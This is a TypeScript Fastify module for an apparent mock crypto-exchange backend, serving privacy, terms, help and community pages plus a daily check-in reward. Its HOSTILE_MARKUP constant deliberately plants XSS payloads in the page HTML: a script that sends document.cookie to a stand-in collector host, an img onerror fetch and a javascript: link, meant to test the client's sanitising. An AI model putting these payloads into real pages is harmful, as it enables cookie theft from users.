import type { FastifyInstance } from 'fastify';
import { amountOf } from '../amount';
import { requireUser } from '../auth';
import { fields } from '../body';
import { failText, ok } from '../envelope';
import { book } from '../ledger';
import type { ServiceModule } from '../moduleTypes';
import { now, type ServiceState, type UserRecord } from '../state';

// Information pages (privacy policy, terms, help centre, community) and the daily check-in.
// The pages are public; their HTML is written the way an editor's rich-text tool writes it and
// carries, on purpose, some markup a client must not run (a script, an event handler, a
// javascript: link), so that the app's sanitising is exercised against the real service.

type Language = 'zh' | 'en';

/** zh and hk read the Chinese pages; every other locale the English ones. */
export function pageLanguage(locale: string | undefined): Language {
  return locale === 'zh' || locale === 'hk' ? 'zh' : 'en';
}

export const ARTICLE_TYPES = ['PRIMARY', 'SERVER_INFO'] as const;
export type ArticleType = (typeof ARTICLE_TYPES)[number];

/** Markup that a client must neutralise: it shows text only once sanitised. */
export const HOSTILE_MARKUP = {
  script: `<script>alert('article');fetch('https://collector.invalid/s?c='+document.cookie)</script>`,
  onerror: `<img src="data:," alt="" onerror="alert('img');fetch('https://collector.invalid/i')">`,
  javascriptLink: (text: string) => `<a href="javascript:alert('link')">${text}</a>`,
};

const ARTICLES: Record<ArticleType, Record<Language, { title: string; content: string }>> = {
  PRIMARY: {
    zh: {
      title: '隐私政策',
      content:
        '<h3>隐私政策</h3>' +
        '<p>Velbrook 重视您的隐私。本政策说明我们收集哪些信息、如何使用以及您享有的权利。</p>' +
        '<h4>一、我们收集的信息</h4>' +
        '<ul><li>注册信息：电子邮箱、登录密码（加密保存）。</li>' +
        '<li>交易信息：委托、成交与资金流水记录。</li>' +
        '<li>设备信息：设备型号、系统版本与网络状态，用于保障账户安全。</li></ul>' +
        '<h4>二、信息的使用</h4>' +
        '<p>我们仅为提供服务、履行法定义务和保障账户安全而使用您的信息，不会向第三方出售。</p>' +
        HOSTILE_MARKUP.script +
        '<h4>三、联系我们</h4>' +
        `<p>如对本政策有任何疑问，请${HOSTILE_MARKUP.javascriptLink('联系在线客服')}。</p>` +
        HOSTILE_MARKUP.onerror +
        '<p style="color:#8a94a6">更新日期：2026年1月1日</p>',
    },
    en: {
      title: 'Privacy Policy',
      content:
        '<h3>Privacy Policy</h3>' +
        '<p>Velbrook respects your privacy. This policy explains what we collect, how we use it ' +
        'and the rights you have.</p>' +
        '<h4>1. What we collect</h4>' +
        '<ul><li>Registration data: e-mail address and login password (stored hashed).</li>' +
        '<li>Trading data: orders, trades and cash-flow records.</li>' +
        '<li>Device data: model, system version and network state, to keep your account safe.</li></ul>' +
        '<h4>2. How we use it</h4>' +
        '<p>Only to provide the service, meet legal duties and protect your account. We never ' +
        'sell your data.</p>' +
        HOSTILE_MARKUP.script +
        '<h4>3. Contact</h4>' +
        `<p>Questions about this policy? ${HOSTILE_MARKUP.javascriptLink('Contact support')}.</p>` +
        HOSTILE_MARKUP.onerror +
        '<p style="color:#8a94a6">Last updated: 1 January 2026</p>',
    },
  },
  SERVER_INFO: {
    zh: {
      title: '服务条款',
      content:
        '<h3>服务条款</h3>' +
        '<p>欢迎使用 Velbrook。使用本服务即表示您同意以下条款。</p>' +
        '<h4>一、账户</h4>' +
        '<p>您应妥善保管登录密码与资金密码，因保管不善造成的损失由您自行承担。</p>' +
        '<h4>二、风险提示</h4>' +
        '<p><strong>数字资产价格波动剧烈</strong>，合约交易可能导致全部保证金损失，请审慎决策。</p>' +
        '<h4>三、条款变更</h4>' +
        '<p>我们可能不时更新本条款，更新后继续使用即视为接受。</p>',
    },
    en: {
      title: 'Terms of Service',
      content:
        '<h3>Terms of Service</h3>' +
        '<p>Welcome to Velbrook. By using the service you agree to these terms.</p>' +
        '<h4>1. Your account</h4>' +
        '<p>Keep your login and fund passwords safe; losses from careless keeping are yours.</p>' +
        '<h4>2. Risk</h4>' +
        '<p><strong>Digital-asset prices move sharply</strong>, and contract trading can lose the ' +
        'whole margin. Decide with care.</p>' +
        '<h4>3. Changes</h4>' +
        '<p>We may update these terms; using the service afterwards means you accept them.</p>',
    },
  },
};

const COMMUNITY: Record<Language, string> = {
  zh:
    '<h3>官方社区</h3>' +
    '<p>加入 Velbrook 官方社区，第一时间获取上新公告与活动信息。</p>' +
    '<ul><li>官方电报群：@velbrook_official</li><li>官方推特：@velbrook</li></ul>' +
    `<p>${HOSTILE_MARKUP.javascriptLink('一键加入')}</p>` +
    HOSTILE_MARKUP.script,
  en:
    '<h3>Community</h3>' +
    '<p>Join the Velbrook community for listings and events as they happen.</p>' +
    '<ul><li>Telegram: @velbrook_official</li><li>Twitter: @velbrook</li></ul>' +
    `<p>${HOSTILE_MARKUP.javascriptLink('Join now')}</p>` +
    HOSTILE_MARKUP.script,
};

/** An entry of the help centre: `title` plain text, `content` HTML. */
export interface HelpItem {
  problemId: number;
  title: string;
  content: string;
}

const HELP: Record<Language, Array<[string, string]>> = {
  zh: [
    [
      '如何注册账户？',
      '<p>在登录页点击“注册”，填写邮箱并获取验证码，设置登录密码后即可完成注册。</p>',
    ],
    ['忘记登录密码怎么办？', '<p>在登录页点击“忘记密码”，通过邮箱验证码重置密码。</p>'],
    ['如何充值？', '<p>进入“资产” → “充币”，选择币种与网络，向显示的地址转入即可。</p>'],
    [
      '提币多久到账？',
      '<p>提币审核通过后由区块链网络确认，通常在 30 分钟内到账。</p>' + HOSTILE_MARKUP.onerror,
    ],
    ['什么是资金密码？', '<p>资金密码是 6 位数字，用于提币和划转等资金操作。</p>'],
  ],
  en: [
    [
      'How do I register?',
      '<p>Tap "Register" on the login screen, enter your e-mail, get a code and set a password.</p>',
    ],
    [
      'I forgot my password',
      '<p>Tap "Forgot password" on the login screen and reset it with an e-mail code.</p>',
    ],
    [
      'How do I deposit?',
      '<p>Go to Assets → Deposit, choose the coin and network and send to the address shown.</p>',
    ],
    [
      'How long does a withdrawal take?',
      '<p>Once approved it is confirmed by the network, usually within 30 minutes.</p>' +
        HOSTILE_MARKUP.onerror,
    ],
    ['What is the fund password?', '<p>A six-digit password for withdrawals and transfers.</p>'],
  ],
};

export function helpItems(language: Language): HelpItem[] {
  return HELP[language].map(([title, content], i) => ({ problemId: 1001 + i, title, content }));
}

/** Page of the help list; `size` 1 to 100 (10 when absent), `current` from 1. */
export function helpPage(language: Language, sizeText?: string, currentText?: string) {
  const size = Math.min(100, Math.max(1, Math.trunc(Number(sizeText)) || 10));
  const current = Math.max(1, Math.trunc(Number(currentText)) || 1);
  const all = helpItems(language);
  return {
    records: all.slice((current - 1) * size, current * size),
    total: all.length,
    size,
    current,
    pages: Math.ceil(all.length / size),
  };
}

// ---- Daily check-in ----

/** The reward of day 1 to 7 of a run, in `CHECK_IN_COIN`; the seventh day doubles. */
export const CHECK_IN_REWARDS = [0.1, 0.2, 0.3, 0.4, 0.5, 0.6, 1.2] as const;
export const CHECK_IN_COIN = 'USDT';
export const ALREADY_CHECKED_IN_TEXT = '今日已签到，请明天再来';

/** Check-in days are calendar days of GMT+8, the service's time zone. */
const ZONE_OFFSET_MS = 8 * 60 * 60_000;
const DAY_MS = 24 * 60 * 60_000;

export function dayNumber(at: number): number {
  return Math.floor((at + ZONE_OFFSET_MS) / DAY_MS);
}

/** Day of the month (1 to 31) in GMT+8 of a day number. */
function dayOfMonth(day: number): number {
  return new Date(day * DAY_MS).getUTCDate();
}

function monthOf(day: number): string {
  return new Date(day * DAY_MS).toISOString().slice(0, 7);
}

/** The days a user has checked in, by user record: a reseed makes new records, so none. */
const checkIns = new WeakMap<UserRecord, Set<number>>();

function daysOf(user: UserRecord): Set<number> {
  let days = checkIns.get(user);
  if (!days) {
    days = new Set();
    checkIns.set(user, days);
  }
  return days;
}

/** Days in a row up to today, or up to yesterday while today is still open. */
export function runLength(days: ReadonlySet<number>, today: number): number {
  let day = days.has(today) ? today : today - 1;
  let run = 0;
  while (days.has(day)) {
    run += 1;
    day -= 1;
  }
  return run;
}

export function rewardOfRunDay(run: number): number {
  return CHECK_IN_REWARDS[(run - 1) % CHECK_IN_REWARDS.length]!;
}

export function checkInConfig() {
  const [one, two, three, four, five, six, seven] = CHECK_IN_REWARDS.map(String);
  return { one, two, three, four, five, six, seven, rewrdCoin: CHECK_IN_COIN };
}

export function checkInStatus(state: ServiceState, user: UserRecord) {
  const days = daysOf(user);
  const today = dayNumber(now(state));
  const run = runLength(days, today);
  const month = monthOf(today);
  const thisMonth = [...days]
    .filter((d) => monthOf(d) === month)
    .sort((a, b) => b - a)
    .map(dayOfMonth);
  return {
    count: run,
    isToday: days.has(today) ? 'Y' : 'N',
    days: thisMonth,
    awardInfo: days.has(today) ? `${rewardOfRunDay(run)} ${CHECK_IN_COIN}` : '',
  };
}

/** Credits the day's reward to the wallet account, booked as a check-in reward. */
function credit(state: ServiceState, user: UserRecord, amount: number): void {
  if (!state.balances[user.id]) return;
  book(state, {
    userId: user.id,
    account: 'WALLET',
    coin: CHECK_IN_COIN,
    fType: 'WALLET_REWART',
    available: amountOf(amount),
  });
}

function checkInOnce(state: ServiceState, user: UserRecord) {
  const days = daysOf(user);
  const today = dayNumber(now(state));
  if (days.has(today)) return failText(ALREADY_CHECKED_IN_TEXT);
  days.add(today);
  const reward = rewardOfRunDay(runLength(days, today));
  credit(state, user, reward);
  const text = `签到成功，获得 ${reward} ${CHECK_IN_COIN}`;
  return ok(text, text);
}

// ---- Pages set by the tests ----

/** What a test has put in place of a page: by article type, or "COMMUNITY". */
type PageOverrides = Map<string, string>;

/** Dropped with the state's outcomes when the service is reseeded. */
const overridesByState = new WeakMap<ServiceState['outcomes'], PageOverrides>();

function overridesOf(state: ServiceState): PageOverrides {
  let overrides = overridesByState.get(state.outcomes);
  if (!overrides) {
    overrides = new Map();
    overridesByState.set(state.outcomes, overrides);
  }
  return overrides;
}

const COMMUNITY_KEY = 'COMMUNITY';

function registerPages(app: FastifyInstance, state: ServiceState) {
  app.route({
    method: ['GET', 'POST'],
    url: '/api/common/article',
    handler: (request) => {
      const f = fields(request);
      const type = f.type as ArticleType;
      if (!ARTICLE_TYPES.includes(type)) return failText('文章类型不存在');
      const language = pageLanguage(f.language);
      const article = ARTICLES[type][language];
      const content = overridesOf(state).get(type) ?? article.content;
      return ok({ type, language, title: article.title, content });
    },
  });

  app.route({
    method: ['GET', 'POST'],
    url: '/api/common/problem',
    handler: (request) => {
      const f = fields(request);
      const language = pageLanguage(f.language);
      // HELP is the one category there is; another one is simply empty.
      if ((f.type ?? 'HELP') !== 'HELP') {
        return ok({ records: [], total: 0, size: 10, current: 1, pages: 0 });
      }
      return ok(helpPage(language, f.size, f.current));
    },
  });

  app.route({
    method: ['GET', 'POST'],
    url: '/api/common/community',
    handler: (request) => {
      const language = pageLanguage(fields(request).language);
      const content = overridesOf(state).get(COMMUNITY_KEY) ?? COMMUNITY[language];
      return ok({ language, content });
    },
  });
}

/**
 * `POST /__test/info-page {page, content}`: the content of an article type ("PRIMARY",
 * "SERVER_INFO") or of "COMMUNITY" in every language, until the next reseed.
 */
function registerTestControls(app: FastifyInstance, state: ServiceState) {
  app.post('/__test/info-page', (request, reply) => {
    const body = (request.body ?? {}) as { page?: unknown; content?: unknown };
    const page = String(body.page ?? '');
    if (![...ARTICLE_TYPES, COMMUNITY_KEY].includes(page) || typeof body.content !== 'string') {
      return reply.code(400).send({ error: 'page must be an article type or COMMUNITY' });
    }
    overridesOf(state).set(page, body.content);
    return { ok: true };
  });
}

function registerCheckIn(app: FastifyInstance, state: ServiceState) {
  app.post('/api/chenkDayConfig', (request, reply) => {
    if (!requireUser(request, reply, state)) return reply;
    return ok(checkInConfig());
  });

  app.post('/api/checkInfo', (request, reply) => {
    const user = requireUser(request, reply, state);
    if (!user) return reply;
    return ok(checkInStatus(state, user));
  });

  app.post('/api/checkIn', (request, reply) => {
    const user = requireUser(request, reply, state);
    if (!user) return reply;
    return checkInOnce(state, user);
  });
}

/** Public information pages and the logged-in user's daily check-in. */
export const infoModule: ServiceModule = (app, { state, testControls }) => {
  registerPages(app, state);
  registerCheckIn(app, state);
  if (testControls) registerTestControls(app, state);
};
